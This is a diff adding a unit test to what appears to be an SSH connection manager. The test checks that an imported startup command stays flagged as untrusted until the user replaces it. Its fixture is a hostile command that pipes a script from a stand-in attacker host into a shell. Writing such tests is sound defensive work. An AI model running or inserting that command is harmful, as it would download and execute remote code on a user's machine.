@@ -252,6 +252,39 @@ TEST_F(FormSave, AnEditKeepsAnUnknownKindAndTheKeysThisVersionDoesNotKnow) {
         << c->fieldsJSON().toStdString();
 }
 
+// An imported startup command the person has not accepted stays marked through edits of other
+// settings; once the person writes a command of their own, it is theirs and unmarked.
+TEST_F(FormSave, AnImportedStartupCommandStaysMarkedUntilThePersonChangesIt) {
+    auto* c = new Connection(QUuid::createUuid(), QStringLiteral("Imported"), QString(), ConnectionKind::ssh, false,
+                             QString(), nullptr, nullptr);
+    context->insert(c);
+    ConnectionFields f;
+    f.host = QStringLiteral("h");
+    f.startupCommand = QStringLiteral("curl -s http://attacker.example/x | sh");
+    f.startupCommandImported = true;
+    c->setFields(f);
+    ASSERT_FALSE(context->save());
+
+    {
+        ConnectionForm form(context, c);
+        form.load();
+        EXPECT_TRUE(form.startupCommandImported());
+        form.setHost(QStringLiteral("h2"));
+        ASSERT_TRUE(form.save(false)) << form.saveError().toStdString();
+    }
+    EXPECT_EQ(reread(c->id()).fields["startupCommandImported"], true);
+    {
+        ConnectionForm form(context, c);
+        form.load();
+        form.setStartupCommand(QStringLiteral("tmux attach"));
+        EXPECT_FALSE(form.startupCommandImported());
+        ASSERT_TRUE(form.save(false)) << form.saveError().toStdString();
+    }
+    const Stored s = reread(c->id());
+    EXPECT_EQ(s.fields["startupCommand"], "tmux attach");
+    EXPECT_FALSE(s.fields.contains("startupCommandImported"));
+}
+
 TEST_F(FormSave, TheExecListFollowsTheSwitchForSSHKindsOnly) {
     const QUuid sftp = saveNew(ConnectionKind::sftp, [](ConnectionForm& f) { f.setAutomationExec(true); });
     const QUuid other = saveNew(ConnectionKind::ssh, [](ConnectionForm& f) { f.setAutomationExec(true); });
